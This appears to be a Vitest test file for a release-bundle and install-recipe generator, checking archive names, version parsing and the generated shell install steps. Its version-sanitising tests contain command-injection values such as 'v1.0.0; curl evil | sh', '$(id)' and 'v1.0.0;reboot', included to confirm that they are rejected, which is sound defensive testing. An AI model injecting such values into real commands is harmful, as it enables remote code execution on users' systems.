import { describe, expect, it } from 'vitest';
import { bundle, installRecipe, recipeVersion } from './recipe';

const site = 'https://releases.tarno.dev';
const blob = 'tarno_join_eyJ2IjoxfQ';

describe('bundle', () => {
  it.each([
    ['linux/amd64', 'v0.0.9', 'tarno-server_v0.0.9_linux_amd64', `${site}/dl/v0.0.9`],
    ['linux/arm64', 'v0.0.9', 'tarno-server_v0.0.9_linux_arm64', `${site}/dl/v0.0.9`],
    ['darwin/arm64', 'v0.0.9', 'tarno-agent_v0.0.9_darwin_arm64', `${site}/dl/v0.0.9`],
    ['linux/amd64', '', 'tarno-server_${V}_linux_amd64', `${site}/dl/latest`]
  ] as const)('%s %s', (platform, version, dir, releaseDir) => {
    const b = bundle(platform, version, site + '/');
    expect(b.directory).toBe(dir);
    expect(b.archive).toBe(dir + '.tar.gz');
    expect(b.releaseDir).toBe(releaseDir);
  });
});

describe('recipeVersion', () => {
  it.each([
    ['v0.0.9', 'v0.0.9'],
    ['v0.1.0-pre.2', 'v0.1.0-pre.2'],
    ['', ''],
    [undefined, ''],
    // A manifest's text goes into shell commands only in the release grammar.
    ['v1.0.0; curl evil | sh', ''],
    ['$(id)', ''],
    ['latest', '']
  ])('%s', (latest, want) => expect(recipeVersion(latest)).toBe(want));
});

describe('installRecipe', () => {
  it('linux with a known version', () => {
    expect(installRecipe('linux/amd64', 'v0.0.9', blob, site)).toEqual([
      `curl -fsSLO ${site}/dl/v0.0.9/SHA256SUMS`,
      `curl -fsSLO ${site}/dl/v0.0.9/tarno-server_v0.0.9_linux_amd64.tar.gz`,
      'sha256sum -c SHA256SUMS --ignore-missing',
      'tar -xzf tarno-server_v0.0.9_linux_amd64.tar.gz && cd tarno-server_v0.0.9_linux_amd64',
      'sudo install -m 0755 tarno-agent /usr/local/bin/tarno-agent',
      'sudo install -m 0644 tarno-agent.service /etc/systemd/system/tarno-agent.service',
      `sudo tarno-agent --state-dir /var/lib/tarno-agent join ${blob}`,
      'sudo systemctl daemon-reload',
      'sudo systemctl enable --now tarno-agent'
    ]);
  });

  it('macOS without a version reads it from SHA256SUMS', () => {
    expect(installRecipe('darwin/arm64', '', blob, site)).toEqual([
      'brew install vfkit',
      `curl -fsSLO ${site}/dl/latest/SHA256SUMS`,
      "V=$(sed -n 's/.*tarno-agent_\\(.*\\)_darwin_arm64\\.tar\\.gz$/\\1/p' SHA256SUMS | head -n 1)",
      `curl -fsSLO ${site}/dl/latest/tarno-agent_\${V}_darwin_arm64.tar.gz`,
      'grep " tarno-agent_${V}_darwin_arm64.tar.gz$" SHA256SUMS | shasum -a 256 -c -',
      'tar -xzf tarno-agent_${V}_darwin_arm64.tar.gz && cd tarno-agent_${V}_darwin_arm64',
      'mkdir -p ~/.local/bin && cp tarno-agent ~/.local/bin/tarno-agent',
      `~/.local/bin/tarno-agent join ${blob}`,
      'sh ./tarno-agent-launchagent.sh'
    ]);
  });

  it('a manifest version outside the grammar never reaches a command', () => {
    const steps = installRecipe('linux/arm64', 'v1.0.0;reboot', blob, site);
    expect(steps.join('\n')).not.toContain('reboot');
    expect(steps[1]).toMatch(/^V=\$\(/);
  });
});
